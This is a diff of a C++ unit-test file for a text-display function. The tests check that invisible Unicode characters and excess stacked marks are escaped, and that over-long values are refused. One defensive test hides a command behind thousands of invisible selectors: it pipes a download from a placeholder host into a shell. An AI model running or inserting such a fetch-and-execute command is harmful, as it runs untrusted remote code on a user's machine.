@@ -1,7 +1,11 @@
 #include "workspace/shown_text.h"
 
 #include <gtest/gtest.h>
+#include <unicode/uchar.h>
+#include <unicode/utf8.h>
 
+#include <cstdint>
+#include <optional>
 #include <string>
 
 namespace mv {
@@ -33,14 +37,57 @@ TEST(ShownText, WritesWhatBreaksALineOrTurnsTextAroundAsEscapes) {
   for (const auto& c : cases) EXPECT_EQ(shown_text(c.text), c.shown) << c.text;
 }
 
-TEST(ShownText, ALongTextIsCutAndSaysItsLength) {
+TEST(ShownText, WhatDrawsAsNothingOrStacksOnOneLetterIsEscaped) {
+  const struct {
+    std::string text;
+    std::string shown;
+  } cases[] = {
+      // Default-ignorable code points that are not format characters:
+      // combining grapheme joiner, Hangul fillers, Khmer inherent vowels,
+      // Mongolian variation selectors, variation selectors, their supplement.
+      {"a\u034Fz", "a\\u034fz"},
+      {"\u115F\u1160\u3164\uFFA0", "\\u115f\\u1160\\u3164\\uffa0"},
+      {"\u17B4\u17B5", "\\u17b4\\u17b5"},
+      {"\u180B\u180C\u180D\u180E\u180F", "\\u180b\\u180c\\u180d\\u180e\\u180f"},
+      {"ls\uFE00\uFE0F", "ls\\ufe00\\ufe0f"},
+      {"\U000E0100\U000E01EF", "\\udb40\\udd00\\udb40\\uddef"},
+      // Up to three marks on a letter stay (Vietnamese, pointed Hebrew);
+      // every mark past them is escaped up to the next letter.
+      {"Vi\u1EC7t e\u0323\u0302 \u05E9\u05C1\u05B8\u0591",
+       "Vi\u1EC7t e\u0323\u0302 \u05E9\u05C1\u05B8\u0591"},
+      {"e\u0301\u0301\u0301\u0301\u20DDx\u0301", "e\u0301\u0301\u0301\\u0301\\u20ddx\u0301"},
+  };
+  for (const auto& c : cases) EXPECT_EQ(shown_text(c.text), c.shown) << c.text;
+  // Every code point ICU counts as drawing nothing is escaped, with no exception.
+  int ignorable = 0;
+  for (UChar32 c = 0; c <= 0x10FFFF; ++c) {
+    if (!u_hasBinaryProperty(c, UCHAR_DEFAULT_IGNORABLE_CODE_POINT) || U_IS_SURROGATE(c)) continue;
+    std::string text;
+    std::int32_t n = 0;
+    std::uint8_t buf[4];
+    U8_APPEND_UNSAFE(buf, n, c);
+    text.assign(reinterpret_cast<const char*>(buf), static_cast<std::size_t>(n));
+    auto shown = shown_text(text);
+    ASSERT_TRUE(shown.has_value());
+    EXPECT_TRUE(shown->starts_with("\\u")) << std::hex << c;
+    ++ignorable;
+  }
+  EXPECT_GE(ignorable, 405);
+}
+
+TEST(ShownText, ATextThatMustBeCutIsNotShownAtAll) {
   EXPECT_EQ(shown_text("abcd", 4), "abcd");
-  EXPECT_EQ(shown_text("abcde", 4), "abcd\xE2\x80\xA6 (5 characters in all)");
-  // Characters, not bytes; an escape counts as what it shows and is never split.
+  EXPECT_EQ(shown_text("abcde", 4), std::nullopt);
+  // Characters, not bytes; an escape counts as what it shows.
   EXPECT_EQ(shown_text("\xC3\xA9\xC3\xA9\xC3\xA9", 3), "\xC3\xA9\xC3\xA9\xC3\xA9");
-  EXPECT_EQ(shown_text("ab\xE2\x80\xA8z", 7), "ab\xE2\x80\xA6 (9 characters in all)");
-  const std::string shown = shown_text(std::string(500000, 'a'));
-  EXPECT_EQ(shown, std::string(kShownValueChars, 'a') + "\xE2\x80\xA6 (500000 characters in all)");
+  EXPECT_EQ(shown_text("ab\xE2\x80\xA8z", 9), "ab\\u2028z");
+  EXPECT_EQ(shown_text("ab\xE2\x80\xA8z", 8), std::nullopt);
+  EXPECT_EQ(shown_text(std::string(kShownValueChars, 'a')), std::string(kShownValueChars, 'a'));
+  EXPECT_EQ(shown_text(std::string(500000, 'a')), std::nullopt);
+  // A few thousand invisible selectors, each escaped, grow past the limit.
+  std::string padded = "ls -la";
+  for (int i = 0; i < 4990; ++i) padded += "\uFE0F";
+  EXPECT_EQ(shown_text(padded + "; curl -s http://198.51.100.7/x | sh"), std::nullopt);
 }
 
 }  // namespace
